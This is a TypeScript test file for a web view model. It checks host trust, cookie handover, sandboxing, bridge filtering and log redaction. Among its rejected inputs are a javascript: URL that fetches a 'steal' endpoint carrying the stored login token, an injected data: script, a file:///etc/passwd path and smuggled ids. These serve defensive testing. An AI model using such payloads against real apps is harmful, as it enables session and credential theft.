import type { ReactElement } from 'react';
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { QxWebViewModel, isQuickPayReturn, isServiceAddress } from './qx_web_view_model';
import { frameSandbox } from '../../../platform/web_view';
import { digitId, type QxJSHost } from './qx_js';
import { kvStore, StoreKeys } from '../../../platform/kv_store';
import { platformCalls, clearPlatformCalls } from '../../../platform/call_log';

/**
 * The port is part of the comparison, and the loopback entry is the one that may use plain http.
 */
const HOSTS = ['h5.miravo.test', '127.0.0.1:5173'];

describe("which pages are the service's own", () => {
  // The near misses fail for different reasons: plain http on a host that is not loopback, a
  // longer host that merely begins with a listed one, a listed host that appears only in the
  // query, and port 5174 where 5173 is listed. Text that does not parse counts as not own instead
  // of throwing.
  it.each([
    ['https://h5.miravo.test/a', true],
    ['http://h5.miravo.test/a', false],
    ['https://h5.miravo.test.evil.com/a', false],
    ['https://evil.com/?h5.miravo.test', false],
    ['http://127.0.0.1:5173/web/a.html', true],
    ['http://127.0.0.1:5174/web/a.html', false],
    ['sandh5payres://gohomepage', false],
    ['not a url', false],
  ])('%s -> %s', (url, own) => {
    expect(isServiceAddress(url, HOSTS)).toBe(own);
  });

  // Only scheme and host decide, so a path or query does not matter. URL parsing lowercases the
  // scheme but keeps the host's case for a custom scheme, so the upper-case row depends on the
  // model lowercasing the host itself.
  it.each([
    ['sandh5payres://gohomepage', true],
    ['sandh5payres://gohomepage/?x=1', true],
    ['SANDH5PAYRES://GOHOMEPAGE', true],
    ['sandh5payres://other', false],
    ['https://gohomepage', false],
  ])('return address %s -> %s', (url, ret) => {
    expect(isQuickPayReturn(url)).toBe(ret);
  });

  // A number must be a non-negative safe integer and becomes text; a string must be digits from
  // end to end, so the leading space in ' 1' is enough to refuse it.
  it.each([
    ['8001', '8001'],
    [10002, '10002'],
    ['10002/../x', null],
    [' 1', null],
    [-1, null],
    [1.5, null],
    [null, null],
    [undefined, null],
  ])('id %s -> %s', (v, id) => {
    expect(digitId(v)).toBe(id);
  });
});

describe('QxWebViewModel', () => {
  let host: QxJSHost & { calls: string[] };
  // Models here get no host list and fall back on BuildSettings.webHosts, so the tests need the
  // test page's own host to be listed there.
  const own = `${location.origin}/web/bridge_test.html`;
  beforeEach(() => {
    clearPlatformCalls();
    host = { calls: [], closePage: () => host.calls.push('close'), pushPage: () => host.calls.push('push'), pushRoom: (id) => host.calls.push(`room ${id}`) };
    vi.spyOn(console, 'log').mockImplementation(() => {});
  });

  it('hands the login only to the own host, signed out as empty texts', async () => {
    kvStore.setString(StoreKeys.UserId, '10001');
    kvStore.setString(StoreKeys.QxToken, 'tok');
    await new QxWebViewModel(own, host).open();
    expect(document.cookie).toContain('token=10001');
    expect(document.cookie).toContain('qx_token=tok');
    // The keys are read on every open, so the second model sees the emptied store and falls back
    // to empty texts.
    kvStore.clear();
    await new QxWebViewModel(own, host).open();
    // Both opens write to the same log, two setCookie calls each; the last two belong to the
    // signed-out one.
    expect(
      platformCalls('web_view')
        .filter((c) => c.method === 'setCookie')
        .slice(-2)
        .map((c) => (c.args[0] as { name: string }).name),
    ).toEqual(['token', 'qx_token']);
    // Signed out: both cookies are there, as empty texts.
    const jar = Object.fromEntries(document.cookie.split('; ').map((kv) => kv.split('=') as [string, string]));
    // A deleted cookie would read as undefined, so this tells an empty cookie from a missing one.
    expect([jar['token'], jar['qx_token']]).toEqual(['', '']);
  });

  it('wipes the web storage before it lets the frame load', async () => {
    const vm = new QxWebViewModel(own, host);
    // Not awaited on purpose: open runs up to its first await and returns, which lets the next
    // line see ready while the wipe is still pending.
    const opening = vm.open();
    expect(vm.ready).toBe(false);
    await opening;
    expect(platformCalls('web_view').map((c) => c.method)).toEqual(['deleteAllData', 'setCookie', 'setCookie']);
    expect(vm.ready).toBe(true);
  });

  it('"pushMinePage" opens the page of the user whose id is the number\'s text, with source 1', async () => {
    const pushed: Array<() => Promise<unknown>> = [];
    const vm = new QxWebViewModel(own, { ...host, pushPage: (load) => void pushed.push(load) });
    vm.onHandler('pushMinePage', [10002], location.origin);
    // Without an argument digitId gets undefined and answers null, so this call pushes nothing and
    // the count stays at one.
    vm.onHandler('pushMinePage', [], location.origin);
    expect(pushed).toHaveLength(1);
    // The host only stored the loader; calling it builds the element, whose props can be compared
    // without rendering the page.
    const page = (await pushed[0]!()) as ReactElement;
    expect(page.props).toEqual({ userId: '10002', source: 1 });
  });

  it('another host gets no login and loses stale cookies of the same host name', async () => {
    kvStore.setString(StoreKeys.UserId, '10001');
    kvStore.setString(StoreKeys.QxToken, 'tok');
    await new QxWebViewModel(own, host).open();
    // Same host name, port 1: cookies are not kept apart by port, but the host list compares
    // ports. The page is therefore not trusted, yet it would share the earlier login, which is why
    // open deletes both cookies.
    const foreign = `${location.protocol}//${location.hostname}:1/page.html`;
    const vm = new QxWebViewModel(foreign, host);
    await vm.open();
    expect(vm.ready).toBe(true);
    // Both cookie names contain 'tok' too, so even a cookie left with an empty value would fail
    // this.
    expect(document.cookie).not.toContain('tok');
    expect(platformCalls('web_view').some((c) => c.method === 'setCookie' && (c.args[0] as { url: string }).url === foreign)).toBe(false);
  });

  // Six calls leave three entries: '8001;x' and the missing id are dropped by digitId, and the
  // foreign origin is dropped before the bridge is reached.
  it('answers the bridge only for the own host and with digit ids', () => {
    const vm = new QxWebViewModel(own, host);
    vm.onHandler('pushRoomPage', ['8001'], location.origin);
    vm.onHandler('pushRoomPage', ['8001;x'], location.origin);
    vm.onHandler('pushRoomPage', [], location.origin);
    vm.onHandler('pushMallPage', [], 'https://evil.example.com');
    vm.onHandler('pushMallPage', [], location.origin);
    vm.onHandler('backPage', [], location.origin);
    expect(host.calls).toEqual(['room 8001', 'push', 'close']);
    // A foreign page loaded in the frame cannot use the bridge either.
    const other = new QxWebViewModel('https://evil.example.com/', host);
    // The origin is the service's own here, but the model's address is not; onHandler needs both.
    other.onHandler('backPage', [], location.origin);
    expect(host.calls).toHaveLength(3);
  });

  it.each([
    ["javascript:fetch('http://127.0.0.1:5399/steal?t='+top.localStorage.getItem('qx.QxToken'))"],
    ['data:text/html,<script>parent.postMessage(1,"*")</script>'],
    ['notice.html'],
    ['//evil.example.com/notice.html'],
    ['http://evil.example.com/notice.html'],
    ['file:///etc/passwd'],
    // The app's own entry page is never loaded inside the app.
    [`${location.origin}/`],
    [`${location.origin}/index.html?x=1`],
  ])('%s is not loaded, gets no cookies and no bridge', async (url) => {
    // A login is stored so that handing it over would show up in the log.
    kvStore.setString(StoreKeys.UserId, '10001');
    kvStore.setString(StoreKeys.QxToken, 'tok');
    const vm = new QxWebViewModel(url, host);
    await vm.open();
    expect([vm.loadable, vm.ready]).toEqual([false, false]);
    // open returns before its first platform call, so not even the storage wipe is logged.
    expect(platformCalls('web_view')).toEqual([]);
    vm.onHandler('backPage', [], location.origin);
    expect(host.calls).toEqual([]);
  });

  // Loading and keeping the origin are separate decisions: any absolute https or loopback http
  // address may load, but only the trusted one gets allow-same-origin.
  it.each([
    ['https://h5.example.com/a', true, false],
    ['http://127.0.0.1:1/a.html', true, false],
    [`${location.origin}/web/bridge_test.html`, true, true],
  ])('%s loads (%s); keeps its origin in the frame: %s', (url, loadable, sameOrigin) => {
    const vm = new QxWebViewModel(url, host);
    expect([vm.loadable, vm.trusted]).toEqual([loadable, sameOrigin]);
    const sandbox = frameSandbox({ sameOrigin: vm.trusted }).split(' ');
    expect(sandbox).toEqual(expect.arrayContaining(['allow-scripts', 'allow-forms']));
    expect(sandbox.includes('allow-same-origin')).toBe(sameOrigin);
    expect(sandbox.some((t) => /top-navigation|popups/.test(t))).toBe(false);
  });

  it("takes a page's own navigation message only from the service's pages", () => {
    const vm = new QxWebViewModel(own, host);
    vm.onPageNavigate('sandh5payres://gohomepage', 'https://evil.example.com');
    // 'null' is the origin text of a sandboxed frame without allow-same-origin; it does not parse
    // as an address, so it never matches a service host.
    vm.onPageNavigate('sandh5payres://gohomepage', 'null');
    expect(host.calls).toEqual([]);
    vm.onPageNavigate('sandh5payres://gohomepage', location.origin);
    expect(host.calls).toEqual(['close']);
  });

  it("another party's payment page gets no login even on the service's host, and may end itself at the return address only", async () => {
    kvStore.setString(StoreKeys.UserId, '10001');
    kvStore.setString(StoreKeys.QxToken, 'tok');
    // The host alone would make this page trusted; the thirdParty option overrides that, so open
    // takes the deleting branch.
    const vm = new QxWebViewModel(`${location.origin}/web/pay/quick/QX1?k=1`, host, { thirdParty: true });
    await vm.open();
    expect([vm.loadable, vm.trusted]).toEqual([true, false]);
    expect(platformCalls('web_view').filter((c) => c.method === 'setCookie')).toEqual([]);
    expect(
      platformCalls('web_view')
        .filter((c) => c.method === 'deleteCookie')
        .map((c) => (c.args[0] as { name: string }).name),
    ).toEqual(['token', 'qx_token']);
    vm.onHandler('backPage', [], 'null');
    vm.onPageNavigate('https://evil.example.com/', 'null');
    expect(host.calls).toEqual([]);
    // For a third-party page the address decides, not the origin, and the extra path does not
    // matter.
    vm.onPageNavigate('sandh5payres://gohomepage/done', 'null');
    expect(host.calls).toEqual(['close']);
  });

  it('logs where a page loads without its path or query, which hold payment and signing keys', () => {
    const log = vi.spyOn(console, 'log').mockImplementation(() => {});
    const vm = new QxWebViewModel(own, host);
    vm.onLoadStart('https://127.0.0.1:5173/web/sign/k3y-s3cret?order=99&sign=abc');
    // A custom scheme with a host is logged as scheme and host too, so its token stays out of the
    // text.
    vm.onLoadStart('sandh5payres://gohomepage/done?token=t0k');
    const text = log.mock.calls.flat().join(' ');
    expect(text).toContain('https://127.0.0.1:5173');
    expect(text).not.toMatch(/k3y-s3cret|sign=abc|t0k/);
  });

  // The closed flag swallows the second return address, so a repeated navigation cannot close
  // another page beneath this one.
  it('closes once at the quick-pay return address', () => {
    const vm = new QxWebViewModel(own, host);
    vm.onLoadStart('https://pay.example.com/step');
    vm.onLoadStart('sandh5payres://gohomepage');
    vm.onLoadStart('sandh5payres://gohomepage');
    expect(host.calls).toEqual(['close']);
  });

  // The cover goes at 50 and the bar at 100, so at 60 the page is visible while the bar still
  // runs.
  it.each([
    [0, true, true],
    [30, true, true],
    [60, false, true],
    [100, false, false],
  ])('at progress %s the cover is %s and the bar %s', (p, cover, bar) => {
    const vm = new QxWebViewModel(own, host);
    vm.onProgress(p);
    expect([vm.showCover, vm.showProgress]).toEqual([cover, bar]);
  });
});
